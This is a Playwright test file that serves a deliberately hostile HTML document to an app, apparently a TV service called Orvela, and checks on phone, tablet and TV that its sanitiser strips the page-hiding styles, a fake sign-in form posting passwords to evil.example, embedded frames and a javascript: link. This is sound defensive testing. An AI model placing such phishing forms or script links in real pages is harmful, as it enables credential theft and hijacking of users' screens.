/*
 * These tests serve one document full of unwanted markup and check what the app leaves of it on
 * phone, tablet and TV screens. serveDocument replaces the service's reply and must run before the
 * page opens, since the page fetches the document as it loads; expectClean then inspects the
 * result. The last phone test goes on to follow two of the surviving links and looks at the tabs
 * they open.
 */
import { test, expect, openTestPage } from './test_pages';
import type { Page, ServiceControl } from './fixtures';

// Documents from the service keep only what documents need: no style that
// restyles the app, no form, no frame or object, links only with the schemes
// the app opens (as the support links), each opening in a new tab.

const hostile = [
  '<style>body { background: rgb(255, 0, 0) !important; } * { display: none !important; }</style>',
  '<h2>Terms</h2>',
  '<p style="position: fixed; inset: 0; background: rgb(0, 0, 255)">Clause 1.</p>',
  '<form action="https://evil.example/steal" method="post"><p>Sign in again</p>',
  '<input name="password" type="password" aria-label="Password"><button>Send</button></form>',
  '<iframe title="frame" src="https://evil.example/"></iframe>',
  '<object title="object" data="https://evil.example/x.swf"></object>',
  '<p><a href="https://orvela.tv/help">web</a> <a href="mailto:help@orvela.tv">mail</a> ',
  '<a href="tel:+380441234567">phone</a> <a href="javascript:alert(1)">script</a> ',
  '<a href="/help">relative</a> <a href="https://orvela.tv/other" target="_self">same tab</a></p>',
].join('');

/**
 * The fault mechanism is used here for a successful reply: status 200 with a single document under
 * the given tag, so the app shows it in the ordinary way.
 */
async function serveDocument(control: ServiceControl, tag: string) {
  await control.fault({
    method: 'GET',
    path: 'documents',
    status: 200,
    body: { success: true, status: 200, message: '', data: [{ tag, name: 'Doc', html: hostile }] },
  });
}

async function expectClean(page: Page) {
  // The two visible texts come first on purpose: the checks for absence below would also pass on a
  // page that has not drawn its document yet.
  const doc = page.getByTestId('document-html');
  await expect(doc.getByText('Clause 1.')).toBeVisible();
  await expect(doc.getByText('Terms', { exact: true })).toBeVisible();
  // Nothing restyled the page or covers it.
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
    'rgb(255, 0, 0)',
  );
  await expect(doc.getByText('Clause 1.')).not.toHaveCSS('position', 'fixed');
  // A form goes together with the text inside it, whereas a refused link further down loses only
  // its attributes.
  await expect(doc.getByText('Sign in again')).toHaveCount(0);
  await expect(page.getByRole('textbox')).toHaveCount(0);
  await expect(doc.getByRole('button')).toHaveCount(0);
  await expect(page.getByTitle('frame')).toHaveCount(0);
  await expect(page.getByTitle('object')).toHaveCount(0);
  // evaluateAll does not wait, so it relies on the document being visible already. An attribute
  // that is missing reads as null.
  const links = await doc
    .locator('a')
    .evaluateAll((as) =>
      as.map((a) => [
        a.textContent,
        a.getAttribute('href'),
        a.getAttribute('target'),
        a.getAttribute('rel'),
      ]),
    );
  const newTab = ['_blank', 'noopener noreferrer'];
  // The list is in document order and complete, so an extra or lost link fails too. Links with a
  // refused scheme or a relative address keep their text but have no href, target or rel. The last
  // one asked for _self and gets _blank like the others.
  expect(links).toEqual([
    ['web', 'https://orvela.tv/help', ...newTab],
    ['mail', 'mailto:help@orvela.tv', ...newTab],
    ['phone', 'tel:+380441234567', ...newTab],
    ['script', null, null, null],
    ['relative', null, null, null],
    ['same tab', 'https://orvela.tv/other', ...newTab],
  ]);
}

for (const [mode, index, viewport] of [
  ['phone', 0, { width: 412, height: 915 }],
  ['tablet', 1, { width: 820, height: 1180 }],
] as const) {
  test.describe(mode, () => {
    test.use({ viewport, hasTouch: true });

    for (const [tag, path] of [
      ['user_agreement', '/choose_auth/terms'],
      ['privacy', '/choose_auth/privacy'],
    ] as const) {
      test(`${path} keeps only what documents need`, async ({ page, control }) => {
        await serveDocument(control, tag);
        await control.call('banners', { empty: true });
        // An init script runs before the page's own scripts, so the device type is stored by the
        // time the app starts. The function is sent to the browser as text and cannot see index,
        // which is why it is passed as an argument.
        await page.addInitScript(
          (i) => localStorage.setItem('orvela.deviceType', String(i)),
          index,
        );
        await page.goto(path);
        await expectClean(page);
      });
    }
  });
}

test.describe('phone, a link in the terms', () => {
  test.use({ viewport: { width: 412, height: 915 }, hasTouch: true });

  test('opens in a new tab that has no hold on the app; the app stays on the document', async ({
    page,
    control,
    context,
  }) => {
    await serveDocument(control, 'user_agreement');
    await control.call('banners', { empty: true });
    const referrers: (string | undefined)[] = [];
    // The route belongs to the context because a popup is a new page, which a route set on the
    // first page would not cover. Answering here also keeps the test off the network.
    await context.route('https://orvela.tv/**', (r) => {
      referrers.push(r.request().headers()['referer']);
      return r.fulfill({ contentType: 'text/html', body: '<title>help</title>' });
    });
    await page.addInitScript(() => localStorage.setItem('orvela.deviceType', '0'));
    await page.goto('/choose_auth/terms');
    const doc = page.getByTestId('document-html');
    for (const name of ['web', 'same tab']) {
      // The wait begins before the click; started afterwards, it could miss the popup.
      const popup = page.waitForEvent('popup');
      await doc.getByRole('link', { name, exact: true }).click();
      const opened = await popup;
      await opened.waitForLoadState();
      expect(await opened.evaluate(() => window.opener)).toBeNull();
      await opened.close();
    }
    // One entry for each of the two clicks, both undefined: the requests were made, and neither
    // carried a Referer header.
    expect(referrers).toEqual([undefined, undefined]);
    await expect(page).toHaveURL(/\/choose_auth\/terms$/);
    await expect(doc.getByText('Clause 1.')).toBeVisible();
  });
});

test.describe('tv', () => {
  test.use({ viewport: { width: 960, height: 540 } });

  test('the terms keep only what documents need', async ({ page, control }) => {
    await serveDocument(control, 'user_agreement');
    await openTestPage(page, 'tv_terms');
    await expectClean(page);
  });
});
